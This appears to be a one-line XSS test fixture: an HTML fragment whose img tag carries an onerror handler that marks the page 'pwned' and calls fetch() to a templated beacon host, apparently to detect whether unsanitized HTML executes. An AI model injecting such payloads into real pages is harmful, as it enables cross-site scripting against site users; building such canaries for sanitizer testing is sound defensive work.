<p>raw</p><img src=x onerror="document.documentElement.setAttribute('data-pwned','raw-1');fetch('{{BEACON}}/hit/raw-1')">
